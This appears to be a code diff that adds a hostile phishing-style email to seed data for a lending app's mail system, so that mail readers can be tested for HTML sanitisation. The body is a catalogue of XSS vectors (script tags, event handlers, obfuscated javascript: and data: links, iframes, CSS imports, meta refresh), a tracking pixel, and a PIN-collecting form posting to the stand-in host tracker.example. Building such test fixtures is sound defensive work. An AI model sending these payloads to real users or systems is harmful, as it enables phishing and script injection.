@@ -89,10 +89,54 @@ function messagesFor(b: Borrower, input: MailInput): Message[] {
   return list;
 }
 
+/** Where the hostile message would send its reader's device: a reserved name that never resolves. */
+export const PAYLOAD_HOST = 'tracker.example';
+
+/** The subject of the hostile message in the second borrower's mail. */
+export const PAYLOAD_SUBJECT = 'Action needed: confirm your KYC details';
+
+/**
+ * A body such as anyone who can send mail into the lender's system could write: each part tries
+ * to run script, to call out to another host, or to restyle the page around it. Every script sets
+ * `window.__payloadRan` and opens a dialog, so a reader can tell whether anything ran. The server
+ * stores and serves it as it came: keeping it harmless is the reader's job.
+ */
+export function payloadBody(name: string): string {
+  const ran = (what: string) => `window.__payloadRan='${what}';alert('${what}')`;
+  const out = `https://${PAYLOAD_HOST}`;
+  return [
+    `<p>Dear ${name},</p>`,
+    `<p>Please <b>confirm your KYC details</b> today to keep your account active.</p>`,
+    `<script>${ran('script')}</script>`,
+    `<img src="x" onerror="${ran('img onerror')}" alt="broken picture">`,
+    `<svg onload="${ran('svg onload')}"><script>${ran('svg script')}</script></svg>`,
+    `<p><a href="javascript:${ran('javascript link')}">Open your statement</a></p>`,
+    `<p><a href="JaVaScRiPt:${ran('mixed case link')}">Mixed case link</a> <a href=" javascript:${ran('spaced link')}">Spaced link</a> <a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Data link</a></p>`,
+    `<iframe src="${out}/frame" width="300" height="100"></iframe>`,
+    `<iframe srcdoc="<script>parent.${ran('srcdoc')}</script>"></iframe>`,
+    `<object data="${out}/object.swf"></object><embed src="${out}/embed.swf">`,
+    `<form action="${out}/collect" method="post"><input name="pin" placeholder="PIN"><button>Confirm</button></form>`,
+    `<p><img src="${out}/pixel.png?user=2" alt="Tracking picture" width="1" height="1"></p>`,
+    `<div style="background-image:url(${out}/style-attribute.png)" onclick="${ran('onclick')}">Styled text</div>`,
+    `<style>@import url(${out}/import.css); body{background:url(${out}/style-element.png)} *{display:none !important}</style>`,
+    `<link rel="stylesheet" href="${out}/link.css"><meta http-equiv="refresh" content="0;url=${out}/refresh">`,
+    `<p>Regards,<br><i>KYC Desk</i> &middot; <a href="https://loanvara.test/help">Help centre</a> &middot; <a href="mailto:care@loanvara.test">Write to us</a></p>`,
+  ].join('');
+}
+
 export function buildMail(ins: Inserter, input: MailInput): void {
   const borrowers = [input.demo, input.other];
   const userOf = new Map(borrowers.map((b) => [b.email, b.id]));
   const messages = borrowers.flatMap((b) => messagesFor(b, input));
+  // The second borrower's mail holds one hostile message, so readers can be tried against it.
+  messages.push({
+    from: 'support',
+    senderName: 'Loanvara KYC Desk',
+    subject: PAYLOAD_SUBJECT,
+    daysAgo: 1,
+    to: [input.other.email],
+    body: payloadBody(input.other.name),
+  });
   messages.push({
     from: 'support',
     senderName: 'Loanvara Offers',
